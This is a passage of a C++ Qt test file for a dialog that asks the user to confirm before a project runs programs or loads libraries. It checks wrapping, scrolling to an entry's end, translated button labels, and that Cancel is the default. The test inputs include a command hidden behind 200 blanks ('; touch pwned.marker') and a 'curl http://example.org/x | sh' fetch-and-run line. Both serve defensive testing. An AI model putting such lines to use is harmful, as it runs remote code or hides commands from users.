        EXPECT_TRUE(allShown) << language;
        for (const QString& row : rows) EXPECT_FALSE(row.contains(QLatin1Char('\n')));
        EXPECT_TRUE(labels.contains(TrustDialogIntro(3))) << labels.join(u'|').toStdString();
    }
    LanguageScope german(0);
    EXPECT_TRUE(TrustDialogIntro(3).contains(QStringLiteral("(3 Einträge)")));
    EXPECT_TRUE(TrustDialogIntro(1).contains(QStringLiteral("(1 Eintrag)")));
}

TEST(TrustDialog, ALongEntryWrapsWithinTheListAndShowsItsEnd) {
    // What follows a run of blanks used to lie beyond the row's right edge; a word longer than
    // the row has no place to break between words and is broken within.
    const struct {
        const char* name;
        QString argument;
        const char* end;  // how its row ends
    } arguments[] = {
        {"a run of blanks",
         QStringLiteral("touch ran.marker") + QString(200, QLatin1Char(' ')) +
             QStringLiteral("; touch pwned.marker"),
         "\\u{0020}; touch pwned.marker\""},
        {"600 letters without a break", QString(599, QLatin1Char('a')) + QLatin1Char('z'), "aaaz"},
    };
    for (const auto& a : arguments) {
        SCOPED_TRACE(a.name);
        const std::vector<ActiveItem> items = {
            {ActiveKind::RunsProgram, "MAIN.EXE1", "/bin/sh", {"-c", a.argument}, {}, {}},
            {ActiveKind::LoadsLibrary, "MAIN.DLL1", "/p/Summe.so", {}, {}, {}},
        };
        QStringList rows;
        QList<QRect> rects;
        int viewportWidth = 0;
        bool scrollsSideways = true;
        QFont font;
        QTimer::singleShot(0, [&] {
            auto* dialog = qobject_cast<QDialog*>(QApplication::activeModalWidget());
            ASSERT_NE(dialog, nullptr);
            auto* list = dialog->findChild<QListWidget*>(QStringLiteral("TrustList"));
            ASSERT_NE(list, nullptr);
            viewportWidth = list->viewport()->width();
            scrollsSideways = list->horizontalScrollBar()->maximum() > 0;
            font = list->font();
            for (int i = 0; i < list->count(); ++i) {
                rows << list->item(i)->text();
                rects << list->visualItemRect(list->item(i));
            }
            dialog->findChild<QPushButton*>(QStringLiteral("CancelBtn"))->click();
        });
        EXPECT_FALSE(AskToRunProject(nullptr, items));
        ASSERT_EQ(rows, ActiveContentLines(items));
        EXPECT_TRUE(rows[0].endsWith(QString::fromUtf8(a.end))) << rows[0].toStdString();
        EXPECT_FALSE(scrollsSideways);
        const QFontMetrics metrics(font);
        for (int i = 0; i < rows.size(); ++i) {
            EXPECT_LE(rects[i].right(), viewportWidth) << i;
            // Its lines are wide enough together for the whole entry.
            EXPECT_GE(qint64(rects[i].height() / metrics.height()) * rects[i].width(),
                      metrics.horizontalAdvance(rows[i]))
                << i;
        }
        EXPECT_GT(rects[0].height(), 3 * metrics.height());
    }
}

TEST(TrustDialog, AnEntrySeveralScreensTallScrollsByLinesToItsLastCharacter) {
    // A shell line of a thousand commands, its end where a project would hide what it does.
    QString commands;
    for (int i = 1; i <= 1000; ++i) commands += QStringLiteral("echo step %1; ").arg(i);
    commands += QStringLiteral("curl http://example.org/x | sh");
    const ActiveItem tall{ActiveKind::RunsProgram, "MAIN.EXE1", "/bin/sh", {"-c", commands}, {}, {}};
    const ActiveItem shortOne{ActiveKind::LoadsLibrary, "MAIN.DLL1", "/p/Summe.so", {}, {}, {}};
    const struct {
        const char* name;
        std::vector<ActiveItem> items;
    } cases[] = {
        {"the tall entry alone", {tall}},
        {"the tall entry first", {tall, shortOne}},
        {"the tall entry last", {shortOne, tall}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        int viewport = 0, tallHeight = 0, singleStep = 0, lineSpacing = 0;
        // Per row: whether some position of the scroll bar shows its last line whole.
        QList<bool> endShown;
        QTimer::singleShot(0, [&] {
            auto* dialog = qobject_cast<QDialog*>(QApplication::activeModalWidget());
            ASSERT_NE(dialog, nullptr);
            auto* list = dialog->findChild<QListWidget*>(QStringLiteral("TrustList"));
            ASSERT_NE(list, nullptr);
            QScrollBar* bar = list->verticalScrollBar();
            viewport = list->viewport()->height();
            singleStep = bar->singleStep();
            lineSpacing = QFontMetrics(list->font()).lineSpacing();
            for (int i = 0; i < list->count(); ++i) {
                tallHeight = std::max(tallHeight, list->visualItemRect(list->item(i)).height());
                bool shown = false;
                // As the user scrolls: a step at a time from the top to the bottom.
                for (int value = 0;; value = std::min(value + std::max(singleStep, 1), bar->maximum())) {
                    bar->setValue(value);
                    const QRect row = list->visualItemRect(list->item(i));
                    shown = shown || (row.bottom() < viewport && row.bottom() - lineSpacing >= 0);
                    if (value == bar->maximum()) break;
                }
                endShown << shown;
            }
            const QByteArray out = qgetenv("ZEN_RENDER_DIR");
            if (!out.isEmpty())
                dialog->grab().save(QString::fromLocal8Bit(out) + QStringLiteral("/trust-") +
                                    QString::fromUtf8(c.name).replace(u' ', u'-') + QStringLiteral(".png"));
            dialog->findChild<QPushButton*>(QStringLiteral("CancelBtn"))->click();
        });
        EXPECT_FALSE(AskToRunProject(nullptr, c.items));
        EXPECT_GT(tallHeight, 3 * viewport) << "several screens of the list";
        EXPECT_EQ(endShown, QList<bool>(qsizetype(c.items.size()), true));
        EXPECT_LE(singleStep, lineSpacing) << "a step of the wheel or the arrows moves by a line";
        EXPECT_GT(singleStep, 0);
    }
}

TEST(TrustDialog, RunAndCancelInTheLanguageInUseAndCancelIsTheDefault) {
    const std::vector<ActiveItem> items = {{ActiveKind::LoadsLibrary, "MAIN.DLL1", "/p/libx.so", {}, {}, {}}};
    const struct {
        int language;
        const char* title;
        const char* run;
        const char* cancel;
    } rows[] = {{0, "Projekt ausführen?", "A&usführen", "&Abbrechen"},
                {1, "Run project?", "&Run", "&Cancel"},
                {2, "Exécuter le projet ?", "&Exécuter", "&Annuler"}};
    for (const auto& r : rows) {
        LanguageScope scope(r.language);
        for (bool pressRun : {false, true}) {
            QString title, run, cancel, list;
            bool cancelIsDefault = false;
            QTimer::singleShot(0, [&] {
                auto* dialog = qobject_cast<QDialog*>(QApplication::activeModalWidget());
                ASSERT_NE(dialog, nullptr);
                title = dialog->windowTitle();
                auto* runBtn = dialog->findChild<QPushButton*>(QStringLiteral("RunBtn"));
                auto* cancelBtn = dialog->findChild<QPushButton*>(QStringLiteral("CancelBtn"));
                run = runBtn->text();
                cancel = cancelBtn->text();
                cancelIsDefault = cancelBtn->isDefault() && !runBtn->isDefault();
                (pressRun ? runBtn : cancelBtn)->click();
            });
            EXPECT_EQ(AskToRunProject(nullptr, items), pressRun) << r.language;
            EXPECT_EQ(title, QString::fromUtf8(r.title));
            EXPECT_EQ(run, QString::fromUtf8(r.run));
            EXPECT_EQ(cancel, QString::fromUtf8(r.cancel));
            EXPECT_TRUE(cancelIsDefault);
        }
    }
}
